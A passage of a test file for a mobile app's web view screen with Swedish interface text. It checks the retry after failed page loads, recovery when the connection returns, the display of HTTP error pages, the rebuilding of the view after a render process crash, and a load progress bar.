      const screen = await mount();
      failLoad(theWebView(), cause);
      expect(screen.getByText('Sidan kunde inte visas')).toBeTruthy();
      expect(
        screen.getByText('Kontrollera att du är ansluten till internet och försök igen.'),
      ).toBeTruthy();
      const failedView = theWebView();
      fireEvent.press(screen.getByLabelText('Försök igen'));
      // The failed view holds the engine's error page: a new view loads the page instead.
      expect(theWebView()).not.toBe(failedView);
      // The failed view has to be gone and not merely covered: two mounted views would mean that
      // it lives on behind the new one.
      expect(mountedWebViews).toHaveLength(1);
      expect(theWebView().props.source).toEqual({ uri: base });
      expect(screen.queryByText('Sidan kunde inte visas')).toBeNull();
      screen.unmount();
    },
  );

  it('a load that failed while offline loads again in a new view when the connection returns', async () => {
    const screen = await mount();
    act(() => connectionListener?.(false));
    // With the connection gone and the load failed there is cause for both notices. The return of
    // the connection has to clear both at once, without the reader pressing the retry button.
    failLoad(theWebView(), 'offline');
    const failedView = theWebView();
    act(() => connectionListener?.(true));
    expect(screen.queryByTestId('offline-screen')).toBeNull();
    expect(screen.queryByText('Sidan kunde inte visas')).toBeNull();
    expect(theWebView()).not.toBe(failedView);
    expect(theWebView().props.source).toEqual({ uri: base });
    expect(failedView.handle.reload).not.toHaveBeenCalled();
    screen.unmount();
  });

  it.each([400, 402, 404, 500, 503])(
    'an error answer (%i) shows the page the site sent',
    async (status) => {
      const screen = await mount();
      // An answer with an error status still brings a page, unlike the failures above where
      // nothing arrived, so the app must not cover it with its own notice.
      answerWithStatus(theWebView(), status);
      expect(screen.queryByText('Sidan kunde inte visas')).toBeNull();
      expect(screen.queryByTestId('page-load-error')).toBeNull();
      screen.unmount();
    },
  );

  // The first event is how the web view reports a lost page process on Apple phones, the second is
  // Android's. On Android a view cannot be used again after that, so a new one has to take over,
  // with the same source.
  it.each(['onContentProcessDidTerminate', 'onRenderProcessGone'])(
    '%s rebuilds the web view, which loads the page again',
    async (event) => {
      const screen = await mount();
      const first = theWebView();
      raise(event, { nativeEvent: { didCrash: false } });
      expect(theWebView()).not.toBe(first);
      expect(mountedWebViews).toHaveLength(1);
      expect(theWebView().props.source).toEqual({ uri: base });
      screen.unmount();
    },
  );

  it('shows a progress bar while the page loads', async () => {
    const screen = await mount();
    // Progress arrives as a fraction and is announced as a percentage: 0.4 becomes 40 on the scale
    // from 0 to 100.
    raise('onLoadProgress', { nativeEvent: { progress: 0.4 } });
    expect(screen.getByTestId('page-progress').props.accessibilityValue).toEqual({
      min: 0,
      max: 100,
      now: 40,
    });
    // The end of the load removes the bar by itself: the last progress seen here was 0.4, so the
    // screen must not wait for a report of 1.
    raise('onLoadEnd', { nativeEvent: {} });
    expect(screen.queryByTestId('page-progress')).toBeNull();
    screen.unmount();
  });
});
